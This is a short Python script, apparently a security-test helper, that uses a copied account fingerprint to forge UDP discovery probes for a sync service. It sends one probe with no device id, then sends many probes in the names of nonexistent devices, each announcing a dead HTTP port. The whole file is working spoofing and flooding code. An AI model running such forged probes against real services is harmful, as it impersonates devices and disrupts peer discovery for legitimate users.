#!/usr/bin/python3
"""A stranger who copied the account fingerprint (it travels in clear):
sends one discovery probe without a device id, then <count> probes each in
the name of a device that does not exist, each twice, announcing HTTP port
1 where nothing listens.

  forge_many_probes.py <password> <username> <address> <port> <count>

Prints JSON: {"sent": datagrams sent, "ids": [the forged device ids]}.
"""
import json
import socket
import sys
import uuid

from sync_payload_oracle import account_fingerprint


def main(argv):
    password, username, address, port, count = argv[1], argv[2], argv[3], int(argv[4]), int(argv[5])
    fingerprint = account_fingerprint(password, username)
    sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    sent = 0
    sock.sendto(f"QIV2P|{fingerprint}||1".encode(), (address, port))
    sent += 1
    ids = [str(uuid.uuid4()) for _ in range(count)]
    for device in ids:
        for _ in range(2):
            sock.sendto(f"QIV2P|{fingerprint}|{device}|1".encode(), (address, port))
            sent += 1
    print(json.dumps({"sent": sent, "ids": ids}))


if __name__ == "__main__":
    main(sys.argv)
